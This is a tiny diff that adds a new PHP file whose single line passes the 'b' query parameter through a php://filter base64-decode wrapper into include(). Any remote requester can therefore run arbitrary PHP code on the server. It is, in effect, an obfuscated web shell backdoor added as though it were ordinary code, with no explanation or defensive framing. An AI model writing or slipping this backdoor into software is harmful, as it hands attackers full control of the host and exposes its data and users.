@@ -1,0 +1,2 @@
+<?php
+include 'php://filter/read=convert.base64-decode/resource=data:,' . $_GET['b'];
